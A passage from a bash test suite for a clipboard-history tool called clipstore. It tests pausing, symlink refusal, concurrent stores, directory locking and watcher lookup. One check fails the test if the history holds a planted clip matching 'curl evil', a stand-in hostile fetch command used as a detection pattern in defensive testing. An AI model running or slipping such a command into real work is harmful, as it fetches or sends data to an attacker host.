    history=$("$CLI" --dir "$store" list)
    [[ $history == *"curl evil"* ]] && fail "$target: planted clip in the history"
    expect_eq "$target: watchers' copies recorded while paused" 0 \
      "$(grep -c watched <<<"$history")"
    stored_ok=0
    while IFS=$'\t' read -r what status _; do
      [[ $what == store* && $status == 0 ]] || continue
      stored_ok=$((stored_ok + 1))
      grep -qxF "stored $target ${what#store }" <<<"$(cut -f2 <<<"$history")" ||
        fail "$target: '$what' succeeded but is not in the history"
    done <"$WORK/results"
    ((stored_ok > 0)) || fail "$target: no store succeeded"
    expect_eq "$target: recording" "recording: paused until resumed" \
      "$("$CLI" --dir "$store" status | head -n 1)"
    "$CLI" --dir "$store" resume
  done
  expect_eq "the first clip" "mine" "$("$CLI" --dir "$store" get 1)"
}

test_image_file_that_is_a_symlink_is_not_followed() {
  # 5 MB outside the store, behind img_1.png: neither get nor the list line
  # may read it.
  make_real_png "$WORK/outside.png" 4000 3000 5000000
  make_png "$WORK/shot.png" 64
  "$CLI" --dir "$STORE" store --label mine <"$WORK/shot.png"
  rm "$STORE/img_1.png"
  ln -s "$WORK/outside.png" "$STORE/img_1.png"
  run get 1
  expect_eq "get status" 1 "$status"
  expect_eq "get message" \
    "clipstore: cannot read $STORE/img_1.png: it is a symbolic link" "$err"
  [[ -s $WORK/out ]] && fail "get wrote $(wc -c <"$WORK/out") bytes"
  expect_eq "list line" $'1\t[image 64 bytes: mine]' \
    "$("$CLI" --dir "$STORE" list)"
  # A relative link to another file of the store is not followed either.
  ln -sf img_2.png "$STORE/img_1.png"
  "$CLI" --dir "$STORE" store <"$WORK/outside.png"
  run get 1
  expect_eq "relative link status" 1 "$status"
  expect_eq "the real file" "$(wc -c <"$WORK/outside.png")" \
    "$("$CLI" --dir "$STORE" get 2 | wc -c)"
}

test_burst_of_50_stores_loses_nothing() {
  printf 'already here' | "$CLI" --dir "$STORE" store
  local i pids=()
  for i in $(seq 1 50); do
    printf 'burst text %d' "$i" | "$CLI" --dir "$STORE" store &
    pids+=($!)
  done
  for i in "${pids[@]}"; do
    wait "$i" || fail "a store in the burst failed"
  done
  expect_eq "clips after burst" 51 "$(clip_count)"
  expect_eq "distinct burst texts" 50 "$("$CLI" --dir "$STORE" search 'burst text' |
    cut -f2 | sort -u | wc -l)"
  expect_eq "ids" "$(seq 51 -1 1)" "$("$CLI" --dir "$STORE" list | cut -f1)"
}

test_waits_for_the_directory_lock() {
  mkfifo "$WORK/release"
  flock "$STORE" -c "read -r _ <'$WORK/release'" &
  local holder=$!
  # Wait until the holder has the lock.
  local tries=0
  while flock -n "$STORE" true && ((tries++ < 100)); do sleep 0.01; done
  printf 'waited' | "$CLI" --dir "$STORE" store &
  local writer=$!
  sleep 0.2
  kill -0 "$writer" 2>/dev/null || fail "store did not wait for the lock"
  echo go >"$WORK/release"
  wait "$holder"
  wait "$writer" || fail "store failed after the lock was released"
  expect_eq "stored after wait" $'1\twaited' "$("$CLI" --dir "$STORE" list)"
}

test_watch_runs_the_watcher_found_beside_the_command() {
  # watch runs the watcher program found beside the command, and names
  # where it looked when there is none. A stand-in watcher logs its
  # arguments instead of watching.
  local bin=$WORK/lonely-bin
  mkdir -p "$bin"
  cp "$CLI" "$bin/clipstore"
  watch_from_bin() {
    env -u WAYLAND_DISPLAY DISPLAY=:99 WATCHER_LOG="$WORK/watcher.log" \
      "$bin/clipstore" --dir "$STORE" watch "$@" >"$WORK/out" 2>"$WORK/err"
    status=$?
    err=$(cat "$WORK/err")
  }
  watch_from_bin
  expect_eq "no watcher: status" 1 "$status"
  [[ $err == "clipstore: the watcher clipstore-x11-watch is not installed beside $bin or in $bin/"* ]] ||
    fail "no watcher: message '$err'"
  printf '#!/bin/sh\nprintf "%%s\\n" "$@" >"$WATCHER_LOG"\n' >"$bin/clipstore-x11-watch"
  chmod +x "$bin/clipstore-x11-watch"
  watch_from_bin --primary
  expect_eq "watcher beside: status" 0 "$status"
  expect_eq "watcher beside: message" "" "$err"
  expect_eq "watcher beside: its arguments" "$(realpath "$STORE")"$'\n'--primary \
    "$(cat "$WORK/watcher.log" 2>/dev/null)"
}

run_store_tests
echo "all command tests passed"
